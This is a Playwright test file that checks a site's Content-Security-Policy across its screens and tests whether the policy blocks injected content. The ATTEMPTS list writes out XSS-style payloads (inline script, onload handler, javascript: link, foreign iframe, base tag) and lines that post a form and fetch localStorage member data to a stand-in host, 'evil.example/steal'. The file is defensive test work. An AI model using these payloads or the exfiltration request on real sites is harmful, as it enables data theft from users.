import type { Page } from '@playwright/test';
import { expect, loaded, test } from './fixtures';
import { memberRecord, seedStore } from './helpers';

/** Every screen, at an address that draws it with the local site's content. */
const SCREENS = [
  'index.html',
  'default.html',
  'videos.html',
  'group.html?gid=4',
  'videogroup.html?gid=7',
  'tag.html?id=1',
  'videotag.html?id=1',
  'creators.html?creator=ana',
  'search.html?q=bolo',
  'content.html?emailid=38540',
  'video.html?emailid=51234',
  'favorites.html',
  'recentlyviewed.html',
  'notifications.html',
  'settings.html',
  'contact.html',
  'report.html?type=report&emailid=38540',
  'advertise.html',
  'aboutus.html',
  'help.html',
  'privacy.html',
  'terms.html',
  'remove.html',
  'clickcount.html?id=1',
];

/** Records, from before the page's first script, each rule of the policy that something broke. */
async function recordViolations(page: Page): Promise<() => Promise<string[] | undefined>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    window.__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return () => page.evaluate(() => window.__violations);
}

test('every screen carries its policy and keeps to it while it draws', async ({
  page,
  site,
  device,
  consoleErrors,
}) => {
  test.setTimeout(90_000);
  await device.setup({});
  await seedStore(page, { settings: '1', rateapp: '1', mi: memberRecord(3) });
  const violations = await recordViolations(page);
  await page.route('https://www.youtube.com/iframe_api', (route) =>
    route.fulfill({ contentType: 'text/javascript', body: '' }),
  );
  for (const screen of SCREENS) {
    await page.goto(site.url(screen));
    await page.waitForLoadState('load');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy, screen).toContain("object-src 'none'");
    // Proves that the screen breaks no rule within the time after its load, as it draws.
    await page.waitForTimeout(300);
    expect(await violations(), screen).toEqual([]);
  }
  expect(consoleErrors).toEqual([]);
});

/** What a piece of markup that got past the sanitiser might try, and the rule that refuses it. */
const ATTEMPTS: [string, string, (evil: string) => void][] = [
  [
    'an inline script',
    'script-src-elem',
    () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = true';
      document.body.append(script);
    },
  ],
  [
    'an event handler',
    'script-src-attr',
    () => {
      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onload="window.__ran = true">');
    },
  ],
  [
    'a javascript: link',
    'script-src-elem',
    () => {
      const link = document.createElement('a');
      link.href = 'javascript:window.__ran = true';
      document.body.append(link);
      link.click();
    },
  ],
  [
    'a script from another host',
    'script-src-elem',
    (evil) => {
      const script = document.createElement('script');
      script.src = `${evil}/x.js`;
      document.body.append(script);
    },
  ],
  [
    'code from a text',
    'script-src',
    () => {
      // From a task of the page's own, as a script of the page would run it.
      setTimeout(() => {
        try {
          // eslint-disable-next-line @typescript-eslint/no-implied-eval, @typescript-eslint/no-unsafe-call -- what the policy must refuse
          new Function('window.__ran = true')();
        } catch {
          // Refused.
        }
      }, 0);
    },
  ],
  [
    'a frame of another host',
    'frame-src',
    (evil) => {
      document.body.insertAdjacentHTML('beforeend', `<iframe src="${evil}/login"></iframe>`);
    },
  ],
  [
    'a plugin',
    'object-src',
    (evil) => {
      document.body.insertAdjacentHTML('beforeend', `<object data="${evil}/x.swf"></object>`);
    },
  ],
  [
    'a base address',
    'base-uri',
    (evil) => {
      document.head.insertAdjacentHTML('beforeend', `<base href="${evil}/">`);
    },
  ],
  [
    'a form posting elsewhere',
    'form-action',
    (evil) => {
      document.body.insertAdjacentHTML(
        'beforeend',
        `<form id="evil-form" action="${evil}/steal" method="post"><input name="x" value="1"></form>`,
      );
      (document.getElementById('evil-form') as HTMLFormElement).submit();
    },
  ],
  [
    'a request to another host',
    'connect-src',
    (evil) => {
      void fetch(`${evil}/steal?d=${encodeURIComponent(localStorage.getItem('mi') ?? '')}`).catch(
        () => undefined,
      );
    },
  ],
];

test.describe('the policy refuses', () => {
  for (const [name, directive, attempt] of ATTEMPTS) {
    test(`${name}`, async ({ page, site, device }) => {
      const evil = 'https://evil.example';
      await page.route(`${evil}/**`, (route) =>
        route.fulfill({ contentType: 'text/javascript', body: 'window.__ran = true' }),
      );
      await device.setup({});
      const violations = await recordViolations(page);
      await page.goto(site.url('help.html'));
      await loaded(page);
      await page.evaluate(attempt, evil);
      await expect.poll(violations).toContainEqual(expect.stringMatching(new RegExp(`^${directive} `)));
      expect(await page.evaluate(() => window.__ran)).toBeUndefined();
      expect(page.url()).toBe(site.url('help.html'));
    });
  }
});
